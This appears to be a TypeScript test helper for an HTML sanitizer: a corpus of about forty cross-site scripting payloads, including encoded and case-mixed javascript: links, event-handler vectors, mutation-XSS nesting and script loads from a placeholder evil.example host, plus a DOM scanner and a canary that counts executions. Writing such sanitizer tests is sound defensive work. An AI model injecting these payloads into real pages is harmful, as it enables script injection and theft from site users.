/**
 * HTML that tries to run script or smuggle unsafe links. Each vector, if it
 * ran, would call `window.__xss()`; a test installs that canary, draws every
 * vector where user HTML is shown, then calls `expectNoXss` on the drawn root.
 */
export const XSS_CORPUS: readonly string[] = [
  '<script>window.__xss()</script>',
  '<SCRIPT SRC="data:text/javascript,window.__xss()"></SCRIPT>',
  '<img src=x onerror="window.__xss()">',
  '<img src="javascript:window.__xss()">',
  '<svg onload="window.__xss()"><circle r="4"/></svg>',
  '<svg><script>window.__xss()</script></svg>',
  '<a href="javascript:window.__xss()">tap</a>',
  '<a href="JaVaScRiPt:window.__xss()">tap</a>',
  '<a href="  javascript:window.__xss()">tap</a>',
  '<a href="java&#x09;script:window.__xss()">tap</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss()">tap</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3MoKTwvc2NyaXB0Pg==">tap</a>',
  '<a href="vbscript:msgbox(1)">tap</a>',
  '<a href="https://example.com" onclick="window.__xss()">tap</a>',
  '<a href="https://example.com" onmouseover="window.__xss()" style="position:fixed;inset:0">tap</a>',
  '<p style="background:url(javascript:window.__xss())">styled</p>',
  '<style>*{background:url("javascript:window.__xss()")}</style>text',
  '<iframe src="javascript:window.__xss()"></iframe>',
  '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>',
  '<object data="javascript:window.__xss()"></object>',
  '<embed src="javascript:window.__xss()">',
  '<body onload="window.__xss()">',
  '<details open ontoggle="window.__xss()">x</details>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss()">',
  '<form action="javascript:window.__xss()"><button>go</button></form>',
  '<input autofocus onfocus="window.__xss()">',
  '&lt;img src=x onerror="window.__xss()"&gt;',
  '<span onpointerdown="window.__xss()">press</span>',
  '<b><i><u><a href="//evil.example/x">protocol-relative</a></u></i></b>',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss()>">',
  '<a href="https://example.com/&quot;onclick=&quot;window.__xss()">quoted</a>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__xss()">',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;script:window.__xss()">hex entity</a>',
  '<a href="java\tscript:window.__xss()">tab</a>',
  '<iframe srcdoc="&lt;script&gt;parent.__xss()&lt;/script&gt;"></iframe>',
  '<base href="javascript:window.__xss()//">',
  '<p onmouseover="window.__xss()" id="x" class="y">attributes</p>',
  '<template><img src=x onerror="window.__xss()"></template>',
];

const URL_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'];
// Inline <svg> is left out: the app draws its own icons with it; handlers and scripts inside are caught.
const FORBIDDEN_TAGS = [
  'script',
  'iframe',
  'object',
  'embed',
  'style',
  'math',
  'form',
  'meta',
  'base',
  'link',
];

/** Every URL attribute under `root` that is not an absolute http(s) (or, for pictures, a data:image) address. */
export function unsafeDomFindings(root: ParentNode): string[] {
  const findings: string[] = [];
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (FORBIDDEN_TAGS.includes(tag)) findings.push(`<${tag}>`);
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) findings.push(`${tag}[${name}]`);
      if (URL_ATTRIBUTES.includes(name)) {
        const value = attr.value.trim();
        const ok =
          /^https?:\/\//i.test(value) ||
          (tag === 'img' &&
            name === 'src' &&
            (/^data:image\//i.test(value) || /^blob:/i.test(value) || value.startsWith('/')));
        if (!ok) findings.push(`${tag}[${name}=${value}]`);
      }
    }
  }
  return findings;
}

/** Installs the canary the corpus calls; returns a reader of how often it ran. */
export function installXssCanary(): { hits: () => number; restore: () => void } {
  let count = 0;
  const w = window as unknown as { __xss?: () => void; alert: (m?: unknown) => void };
  const previousAlert = w.alert;
  w.__xss = () => {
    count += 1;
  };
  w.alert = () => {
    count += 1;
  };
  return {
    hits: () => count,
    restore: () => {
      delete w.__xss;
      w.alert = previousAlert;
    },
  };
}
